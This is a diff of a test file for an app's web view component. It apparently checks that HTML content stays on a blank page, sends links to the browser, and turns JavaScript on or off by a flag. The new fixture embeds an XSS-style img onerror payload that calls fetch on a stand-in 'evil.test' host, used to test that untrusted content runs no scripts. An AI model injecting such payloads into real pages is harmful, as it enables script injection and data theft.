@@ -81,10 +81,19 @@ describe('a page the app opened with the session headers', () => {
   });
 });
 
-test('HTML text stays on its blank page; its links go to the browser', () => {
-  const source: WebPageSource = { html: '<a href="https://hr.test/x">x</a>' };
-  render(<AppWebView source={source} />);
-  expect(starts('about:blank')).toBe(true);
-  expect(starts('https://hr.test/x')).toBe(false);
-  expect(linking.openURL).toHaveBeenCalledWith('https://hr.test/x');
-});
+test.each([
+  ['a page of its own runs its scripts', undefined, true],
+  ['content that must not run (a message body) runs none', false, false],
+])(
+  'HTML text stays on its blank page, its links go to the browser; %s',
+  (_name, runScripts, scripts) => {
+    const source: WebPageSource = {
+      html: '<a href="https://hr.test/x">x</a><img src=x onerror="fetch(\'https://evil.test\')">',
+    };
+    render(<AppWebView source={source} runScripts={runScripts} />);
+    expect(native.javaScriptEnabled).toBe(scripts);
+    expect(starts('about:blank')).toBe(true);
+    expect(starts('https://hr.test/x')).toBe(false);
+    expect(linking.openURL).toHaveBeenCalledWith('https://hr.test/x');
+  },
+);
